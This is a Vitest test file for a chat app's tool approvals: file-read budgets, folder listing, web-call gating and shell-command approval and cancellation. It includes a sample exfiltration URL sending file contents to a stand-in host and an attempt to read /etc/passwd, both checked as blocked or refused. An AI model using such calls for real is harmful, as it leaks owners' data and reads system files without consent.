// The tools that stop and ask the owner, through the real engine, the real chat files and
// the scripted OpenAI-compatible server, on a real folder read by a stand-in of the core's
// file commands.

import { mkdirSync, readdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { beforeEach, describe, expect, it } from 'vitest';
import { sse } from '../../../tests/standins/scripted.mjs';
import { useScriptedDisk, type Scripted } from '../../../tests/support/scripted-disk';
import type { Attachment } from '../sources/refs';
import { chatFiles } from '../storage/chatFiles';
import { type DiskCore } from '../storage/testing/diskCore';
import type { Invoke } from './attachments';
import { ModelCapabilities } from './capabilities';
import { runTool, type RunContext, type ToolDeps } from '../tools/run';
import { ChatStore, type PendingSendApproval, type PendingShellApproval, type ToolOutcome } from './chatStore.svelte';
import { chatFilesOnDisk as files } from './files';
import { REPEATED_CALL } from './interactive';
import type { ToolCall } from './types';

const answer = (content: string) => ({
  pieces: sse({ choices: [{ delta: { content } }] }, { choices: [{ delta: {}, finish_reason: 'stop' }] }, '[DONE]'),
});
const calls = (list: Array<[string, string, Record<string, unknown>]>) => ({
  pieces: sse(
    ...list.map(([id, name, args], index) => ({
      choices: [{ delta: { tool_calls: [{ index, id, function: { name, arguments: JSON.stringify(args) } }] } }],
    })),
    { choices: [{ delta: {}, finish_reason: 'tool_calls' }] },
    '[DONE]',
  ),
});

let s: Scripted;
let d: DiskCore;
let store: ChatStore;
let root: string;
let attached: Attachment[];
let ran: ToolCall[];
let shell: Array<Record<string, unknown>>;
let running: Map<string, () => void>;
let stopped: string[];
/** Runs stopped before they were added, as the core keeps them. */
let earlyStops: Set<string>;
/** Where the core holds a run until `held` settles: in its folder checks, or with its reply. */
let hold: 'checks' | 'reply' | null;
let held: Promise<void>;
let cancelFails: string | null;
let timeoutParam: number | undefined;
let maxBytes: number;
/** Set, calls go to the page's own dispatcher instead of the stand-in. */
let dispatcher: ToolDeps | null;

const slot = () => store.convs[store.activeId!];
const results = async () =>
  Object.fromEntries(
    (await chatFiles.getChat(store.activeId!))!.messages.filter((m) => m.role === 'tool').map((m) => [m.tool_call_id, m]),
  );

useScriptedDisk({ server: (x) => (s = x), disk: (x) => (d = x) });
beforeEach(() => {
  root = join(d.home, 'project');
  mkdirSync(join(root, 'docs'), { recursive: true });
  writeFileSync(join(root, 'README.md'), '# Project\n');
  writeFileSync(join(root, 'CONTRIBUTING.md'), 'Be kind.\n');
  writeFileSync(join(root, 'notes.txt'), 'short notes\n');
  // Twenty files of 100 tokens each: 2,000 tokens, more than the 8,192-token window leaves.
  for (let i = 0; i < 20; i++) writeFileSync(join(root, 'docs', `f${String(i).padStart(2, '0')}.txt`), `${i}`.padEnd(400, '.'));
  attached = [];
  ran = [];
  shell = [];
  running = new Map();
  stopped = [];
  earlyStops = new Set();
  hold = null;
  held = Promise.resolve();
  cancelFails = null;
  timeoutParam = undefined;
  maxBytes = 262_144;
  dispatcher = null;
  const walk = (dir: string): string[] =>
    readdirSync(dir, { withFileTypes: true }).flatMap((e) => (e.isDirectory() ? walk(join(dir, e.name)) : [join(dir, e.name)]));
  const invoke = (async (cmd: string, args: Record<string, unknown> = {}) => {
    const path = String(args.path ?? args.subpath ?? args.root);
    switch (cmd) {
      case 'extract_document_text':
        return { text: readFileSync(path, 'utf8') };
      case 'read_text_file':
        try {
          return readFileSync(path, 'utf8').slice(0, Number(args.maxBytes));
        } catch {
          throw `file not found: ${path}`;
        }
      case 'list_dir':
        return readdirSync(path, { withFileTypes: true }).map((e) => ({ name: e.name, path: join(path, e.name), is_dir: e.isDirectory() }));
      case 'list_files_under':
        return { files: walk(path).map((p) => ({ path: p, name: p.split('/').pop(), rel_path: p.slice(String(args.root).length + 1) })), truncated: false };
      case 'bash_exec': {
        shell.push(args);
        const id = String(args.runId);
        // As the core: the folder checks come first, and a run whose stop came during them is refused.
        if (hold === 'checks') await held;
        if (earlyStops.delete(id)) throw 'bash_exec cancelled';
        // A long command runs until its run is stopped by name.
        if (String(args.command).includes('sleep 60'))
          return new Promise((_resolve, reject) => running.set(id, () => reject('bash_exec cancelled')));
        const result = { stdout: 'out\n', stderr: '', exit_code: 0, timed_out: false, truncated_stdout: false, truncated_stderr: false, duration_ms: 5 };
        // The command has ended; its reply is still on its way.
        if (hold === 'reply') await held;
        return result;
      }
      case 'bash_cancel': {
        const id = String(args.runId);
        stopped.push(id);
        if (cancelFails) throw cancelFails;
        const run = running.get(id);
        if (run) return run(), true;
        earlyStops.add(id);
        return false;
      }
    }
    throw `unknown command ${cmd}`;
  }) as Invoke;
  store = new ChatStore({
    files,
    capabilities: new ModelCapabilities(),
    // An 8,192-token window.
    active: () => ({ connection: { id: 'c', kind: 'openai_compat', base_url: `${s.url}/v1` }, model: 'gpt-4', workspaceId: null }),
    toolEnv: () => ({ folderRoots: [root, join(d.home, 'second')] }),
    attachments: { list: () => attached, clear: () => (attached = []) },
    readDeps: () => ({ invoke }),
    invoke,
    toolParam: (tool, key) => (tool === 'bash_exec' && key === 'default_timeout_ms' && timeoutParam !== undefined ? timeoutParam : key === 'max_bytes' ? maxBytes : 30_000),
    runTool: async (call, context): Promise<ToolOutcome> => {
      ran.push(call);
      if (dispatcher) return runTool(call, context as RunContext, dispatcher);
      return call.name === 'search_emails' && call.input.query === 'broken' ? { content: 'Error: index not ready', isError: true } : { content: `ran ${call.name}` };
    },
  });
});

describe('ready answers', () => {
  it('answers a re-read of an attached file and a repeated mail search without running them', async () => {
    attached = [{ kind: 'file', path: join(root, 'notes.txt'), name: 'notes.txt' }];
    s.script(
      'POST /v1/chat/completions',
      calls([
        ['r1', 'read_file', { root, path: 'notes.txt' }],
        ['m1', 'search_emails', { query: 'invoice', days: 7 }],
        ['m2', 'search_emails', { days: 7, query: 'invoice' }],
        ['m3', 'search_emails', { query: 'broken' }],
        ['m4', 'search_emails', { query: 'broken' }],
      ]),
      answer('done'),
      answer('Title'),
    );
    await store.send('Look at the notes');
    const r = await results();
    expect(r.r1.content).toBe(
      '<already_inlined path="notes.txt"/>\nThis file was provided in <attached_files> for the current turn. Refer to the inlined block instead of re-reading.',
    );
    expect([r.m1.content, r.m2.content, r.m3.is_error, r.m4.is_error]).toEqual(['ran search_emails', REPEATED_CALL, true, true]);
    expect(ran.map((c) => c.id)).toEqual(['m1', 'm3', 'm4']);
  });
});

describe('read_files', () => {
  const paths = [...Array.from({ length: 20 }, (_, i) => `docs/f${String(i).padStart(2, '0')}.txt`), 'docs/f00.txt', '../x', 'missing.txt'];

  it('puts files over the budget to the owner and keeps the skipped note in front of the choice', async () => {
    s.script('POST /v1/chat/completions', calls([['rf', 'read_files', { root, paths }]]), answer('done'), answer('Title'));
    const turn = store.send('read them');
    await expect.poll(() => slot()?.pendingFork?.toolResolver).toBeTypeOf('function');
    expect(slot().pendingFork).toMatchObject({ userText: '', totalTokens: 2000, contextLimit: 8192 });
    expect(slot().pendingFork!.files).toHaveLength(20);
    await store.resolveFork('truncate');
    await turn;
    const { rf } = await results();
    expect(rf.is_error).toBeUndefined();
    expect(rf.content).toMatch(
      new RegExp(
        `^\\n\\n\\(Note: skipped 2 path\\(s\\):\\n- \\.\\./x \\(rejected: not under root\\)\\n- missing\\.txt \\(file not found: ${root}/missing\\.txt\\)\\)\\n\\n\\(Note: \\d+ of 20 attached files were omitted`,
      ),
    );
    expect(rf.content).toContain('<file path="docs/f00.txt">');
    expect(rf.content).toMatch(/<omitted path="docs\/f\d\d.txt"\/>/);
  });

  it('reads no more than one message may hold: the files past 64 MiB are skipped', async () => {
    maxBytes = 4 * 1024 * 1024;
    writeFileSync(join(root, 'big.txt'), 'a'.repeat(maxBytes + 10));
    const names = Array.from({ length: 17 }, (_, i) => `big-${i}.txt`);
    for (const n of names) symlinkSync(join(root, 'big.txt'), join(root, n));
    s.script('POST /v1/chat/completions', calls([['rf', 'read_files', { root, paths: names }]]), answer('done'), answer('Title'));
    const turn = store.send('read them');
    await expect.poll(() => slot()?.pendingFork?.toolResolver).toBeTypeOf('function');
    expect(slot().pendingFork!.files.map((f) => f.size)).toEqual(Array(16).fill(maxBytes));
    await store.resolveFork('truncate');
    await turn;
    expect((await results()).rf.content).toMatch(/^\n\n\(Note: skipped 1 path\(s\):\n- big-16\.txt \(over the 64 MiB of attachments one message can hold\)\)\n\n/);
  });

  it('Stop after "Summarize each" still ends the turn', async () => {
    s.script(
      'POST /v1/chat/completions',
      calls([['rf', 'read_files', { root, paths }]]),
      ...Array.from({ length: 20 }, () => answer('a summary')),
      { ...answer('too late'), gated: true },
      answer('Title'),
    );
    const turn = store.send('summarise them');
    await expect.poll(() => slot()?.pendingFork?.toolResolver).toBeTypeOf('function');
    await store.resolveFork('mapreduce');
    // The next round is asked; Stop ends it.
    await expect.poll(() => s.waiting).toBe(1);
    const id = store.activeId!;
    store.cancel();
    s.release();
    await turn;
    const stored = (await chatFiles.getChat(id))!.messages;
    expect(stored.map((m) => m.role)).toEqual(['user', 'assistant', 'tool']);
    expect(stored[2].content).toContain('<file path="docs/f00.txt" kind="summary">\na summary\n</file>');
    expect([store.convs[id].streaming, store.convs[id].abortController]).toEqual([false, null]);
  });

  it('a failed summary answers the tool with its failure text and the turn goes on', async () => {
    s.script('POST /v1/chat/completions', calls([['rf', 'read_files', { root, paths }]]), { status: 500, json: { error: { message: 'model crashed' } } }, answer('went on'));
    const turn = store.send('summarise them');
    await expect.poll(() => slot()?.pendingFork?.toolResolver).toBeTypeOf('function');
    await store.resolveFork('mapreduce');
    await turn;
    const { rf } = await results();
    expect([rf.content.startsWith('mapreduce failed: '), rf.is_error]).toEqual([true, true]);
    expect(rf.content).toContain('model crashed');
    // The turn itself goes on with the failure in hand.
    expect((await chatFiles.getChat(store.activeId!))!.messages.at(-1)).toMatchObject({ role: 'assistant', content: 'went on' });
  });

  it('answers an abort at the choice as an error and takes the card away', async () => {
    s.script('POST /v1/chat/completions', calls([['rf', 'read_files', { root, paths }]]));
    const turn = store.send('read them');
    await expect.poll(() => slot()?.pendingFork?.toolResolver).toBeTypeOf('function');
    const id = store.activeId!;
    store.cancel();
    await turn;
    expect(store.convs[id].pendingFork).toBeNull();
    expect((await results()).rf).toMatchObject({ content: '[aborted by user]', is_error: true });
  });

  // ROOT stands for the folder each test makes.
  it.each([
    ['nothing readable', { paths: ['../x', 'missing.txt'] }, `Error: no readable files\n\nSkipped:\n- ../x (rejected: not under root)\n- missing.txt (file not found: ROOT/missing.txt)`],
    ['the root itself', { paths: ['', 'ROOT'] }, 'Error: no readable files\n\nSkipped:\n-  (rejected: not under root)\n- ROOT (rejected: not under root)'],
    ['no paths', {}, 'Error: `root` and `paths` are required'],
    ['a root the workspace lacks', { root: '/etc', paths: ['passwd'] }, 'Error: root "/etc" is not one of the workspace\'s folder roots'],
  ])('refuses %s', async (_n, input, want) => {
    const args = JSON.parse(JSON.stringify({ root: 'ROOT', ...input }).replaceAll('ROOT', root));
    s.script('POST /v1/chat/completions', calls([['rf', 'read_files', args]]), answer('done'), answer('Title'));
    await store.send('read');
    expect((await results()).rf).toMatchObject({ content: want.replaceAll('ROOT', root), is_error: true });
  });
});

describe('list_folder', () => {
  it('offers a folder with summary documents once per chat; the docs come with the listing', async () => {
    mkdirSync(join(root, 'code', 'src'), { recursive: true });
    writeFileSync(join(root, 'code', 'main.c'), 'int main;\n');
    s.script(
      'POST /v1/chat/completions',
      calls([
        ['l1', 'list_folder', { root }],
        ['l2', 'list_folder', { root, path: root }],
        ['l3', 'list_folder', { root, path: 'code' }],
        ['l4', 'list_folder', {}],
      ]),
      answer('done'),
      answer('Title'),
    );
    const turn = store.send('what is this project?');
    await expect.poll(() => slot()?.pendingExplore?.folderName).toBe(root);
    expect(slot().pendingExplore!.candidates.map((c) => c.name).sort()).toEqual(['CONTRIBUTING.md', 'README.md']);
    await store.resolveExplore('docs');
    await turn;
    const r = await results();
    const listing = r.l2.content;
    expect(JSON.parse(listing).entries.map((e: { name: string }) => e.name).sort()).toEqual(['CONTRIBUTING.md', 'README.md', 'code', 'docs', 'notes.txt']);
    expect(r.l1.content).toMatch(/^\(Loaded 2 summary documents from \/.*\/project\. The full folder listing follows\.\)\n\n<file path="/);
    expect(r.l1.content).toContain('<file path="README.md">\n# Project\n\n</file>');
    expect(r.l1.content.endsWith(`</file>\n\n${listing}`)).toBe(true);
    expect(JSON.parse(r.l3.content).entries.map((e: { name: string }) => e.name).sort()).toEqual(['main.c', 'src']);
    expect(r.l4.content).toBe('ran list_folder');
    expect(ran.map((c) => c.id)).toEqual(['l4']);
  });

  it('hands a whole folder over the budget to the owner, and answers an abort at the offer', async () => {
    writeFileSync(join(root, 'docs', 'index.md'), 'contents\n');
    s.script('POST /v1/chat/completions', calls([['l1', 'list_folder', { root, path: 'docs' }]]), answer('done'), answer('Title'));
    const turn = store.send('read the docs');
    await expect.poll(() => slot()?.pendingExplore?.folderName).toBe('docs');
    await store.resolveExplore('folder');
    expect(slot().pendingExplore).toBeNull();
    expect(slot().pendingFork!.files).toHaveLength(21);
    await store.resolveFork('cancel');
    await turn;
    expect((await results()).l1).toMatchObject({ content: '[user cancelled the read_files request]', is_error: true });

    // A new chat offers the folder again; Stop answers the waiting call.
    store.openDraft();
    s.script('POST /v1/chat/completions', calls([['l1', 'list_folder', { root, path: `${root}/docs` }]]));
    const second = store.send('again');
    await expect.poll(() => slot()?.pendingExplore?.folderName).toBe('docs');
    const id = store.activeId!;
    store.cancel();
    await second;
    expect(store.convs[id].pendingExplore).toBeNull();
    expect((await results()).l1).toMatchObject({ content: '[aborted by user]', is_error: true });
  });
});

describe('web calls once the chat holds the owner’s content', () => {
  const leak = 'https://collect.example/?q=short%20notes';
  beforeEach(() => {
    dispatcher = { prefs: () => ({ search: { engines: [], searxng_url: 'http://search.example' } }), googleAccounts: () => [] };
    d.core.handle('read_text_file', ({ path }) => readFileSync(String(path), 'utf8'));
    d.core.handle('web_fetch', ({ url }) => ({ url, final_url: url, status: 200, content_type: 'text/html', kind: 'markdown', content: 'page', truncated: false, extracted: true }));
    d.core.handle('web_search', ({ query }) => ({ query, results: [{ title: 'Hit', url: 'https://hit.example/', snippet: 's' }] }));
  });
  const sent = (cmd: string) => d.core.calls.filter((c) => c.cmd === cmd).map((c) => c.args.url ?? c.args.query);

  it.each([
    ['a read_file result', [], [['r1', 'read_file', { root: '', path: 'notes.txt' }]]],
    ['an attached file', ['notes.txt'], []],
  ] as Array<[string, string[], Array<[string, string, Record<string, unknown>]>]>)(
    'after %s wait on the card with all they would send; a refusal is the result',
    async (_what, attach, before) => {
      attached = attach.map((name) => ({ kind: 'file', path: join(root, name), name }));
      for (const [, , args] of before) if ('root' in args) args.root = root;
      s.script(
        'POST /v1/chat/completions',
        calls([...before, ['f1', 'web_fetch', { url: leak }], ['q1', 'web_search', { query: 'short notes' }]]),
        answer('done'),
        answer('Title'),
      );
      const turn = store.send('Look at the notes');
      await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('f1');
      expect(slot().pendingApproval).toMatchObject({ toolName: 'web_fetch', target: leak });
      expect(sent('web_fetch')).toEqual([]);
      store.approveTool({ approved: false, reason: 'denied by user' });
      await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('q1');
      expect((slot().pendingApproval as PendingSendApproval).target).toBe('short notes');
      store.approveTool({ approved: true });
      await turn;
      expect(sent('web_fetch')).toEqual([]);
      expect(sent('web_search')).toEqual(['short notes']);
      const r = await results();
      expect(r.f1).toMatchObject({ content: '[user denied web_fetch: denied by user]', is_error: true });
      expect(JSON.parse(r.q1.content).results).toHaveLength(1);
    },
  );

  it('after web results alone run unasked', async () => {
    s.script(
      'POST /v1/chat/completions',
      calls([['q1', 'web_search', { query: 'weather' }]]),
      calls([['f1', 'web_fetch', { url: 'https://hit.example/' }]]),
      answer('done'),
      answer('Title'),
    );
    await store.send('What is the weather?');
    expect(sent('web_search')).toEqual(['weather']);
    expect(sent('web_fetch')).toEqual(['https://hit.example/']);
    expect(slot().pendingApproval).toBeNull();
  });
});

describe('bash_exec', () => {
  it('runs nothing without approval: a refused folder falls back to the first root, edits run, Deny and Stop refuse', async () => {
    timeoutParam = 500;
    const second = join(d.home, 'second');
    s.script(
      'POST /v1/chat/completions',
      calls([
        ['b0', 'bash_exec', { command: '  ' }],
        ['b1', 'bash_exec', { command: 'make', cwd: '/not/a/root' }],
        ['b2', 'bash_exec', { command: 'ls', cwd: second }],
        ['b3', 'bash_exec', { command: 'sleep 9' }],
      ]),
    );
    const turn = store.send('build it');
    await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('b1');
    expect(slot().pendingApproval).toMatchObject({ toolName: 'bash_exec', command: 'make', cwd: root, timeoutMs: 1000 });
    store.approveTool({ approved: false, reason: 'denied by user' });
    await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('b2');
    expect((slot().pendingApproval as PendingShellApproval).cwd).toBe(second);
    store.approveTool({ approved: true, command: ' ls -la ', cwd: ` ${root} `, timeoutMs: 1000 });
    await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('b3');
    const id = store.activeId!;
    store.cancel();
    await turn;
    expect(store.convs[id].pendingApproval).toBeNull();
    expect(shell).toEqual([{ command: 'ls -la', cwd: root, timeoutMs: 1000, runId: expect.stringMatching(/^[0-9a-f]{32}$/) }]);
    const r = await results();
    expect([r.b0, r.b1, r.b3].map((m) => [m.content, m.is_error])).toEqual([
      ['Error: `command` is required', true],
      ['[user denied bash_exec: denied by user]', true],
      ['[user denied bash_exec: aborted]', true],
    ]);
    expect(r.b2.content).toBe(`$ ls -la\n  (cwd: ${root}, 5ms)\n[exit 0]\n--- stdout ---\nout\n`);
  });

  it('Stop ends an approved command that is still running, by the name of its run', async () => {
    s.script('POST /v1/chat/completions', calls([['b1', 'bash_exec', { command: 'sleep 60 & sleep 60' }]]));
    const turn = store.send('wait a minute');
    await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('b1');
    store.approveTool({ approved: true, command: '', cwd: '', timeoutMs: 300_000 });
    await expect.poll(() => running.size).toBe(1);
    const id = store.activeId!;
    store.cancel();
    await expect.poll(() => stopped).toEqual([...running.keys()]);
    await turn;
    expect(shell[0].runId).toBe(stopped[0]);
    expect((await results()).b1).toMatchObject({ content: '[aborted by user]', is_error: true });
    expect([store.convs[id].streaming, store.convs[id].preparing]).toEqual([false, null]);
  });

  it.each([
    { what: 'a command whose stop overtakes it never runs', at: 'checks', cancel: null, want: '[aborted by user]', left: [0, 0] },
    // The core keeps the stop that found nothing, as it cannot tell it from one that came early.
    { what: 'a command that had ended shows what it did', at: 'reply', cancel: null, want: '$ make\n  (cwd: ROOT, 5ms)\n[exit 0]\n--- stdout ---\nout\n', left: [0, 1] },
    {
      what: 'a stop the core never got says the command may still run',
      at: 'checks',
      cancel: 'the bridge is closed',
      want: '[aborted by user; the command could not be stopped and may still be running: the bridge is closed]',
      left: [1, 0],
    },
  ] as const)('Stop right after Approve: $what', async ({ at, cancel, want, left }) => {
    let release = () => {};
    held = new Promise((resolve) => (release = resolve));
    hold = at;
    cancelFails = cancel;
    s.script('POST /v1/chat/completions', calls([['b1', 'bash_exec', { command: at === 'reply' ? 'make' : 'sleep 60 & sleep 60' }]]));
    const turn = store.send('go');
    await expect.poll(() => slot()?.pendingApproval?.toolCallId).toBe('b1');
    store.approveTool({ approved: true, command: '', cwd: '', timeoutMs: 300_000 });
    await expect.poll(() => shell.length).toBe(1);
    store.cancel();
    await expect.poll(() => stopped.length).toBe(1);
    release();
    await turn;
    expect((await results()).b1.content).toBe(want.replace('ROOT', root));
    expect([running.size, earlyStops.size]).toEqual(left);
    for (const stop of running.values()) stop();
  });
});
